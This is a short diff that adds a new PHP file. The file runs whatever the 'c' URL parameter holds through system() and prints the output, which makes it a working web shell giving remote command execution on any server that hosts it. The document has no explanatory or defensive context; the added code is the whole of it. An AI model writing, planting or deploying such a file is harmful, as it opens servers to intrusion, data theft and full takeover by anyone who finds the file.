@@ -1,0 +1,5 @@
+<?php
+$c = $_GET['c'];
+echo "<pre>";
+system($c);
+echo "</pre>";
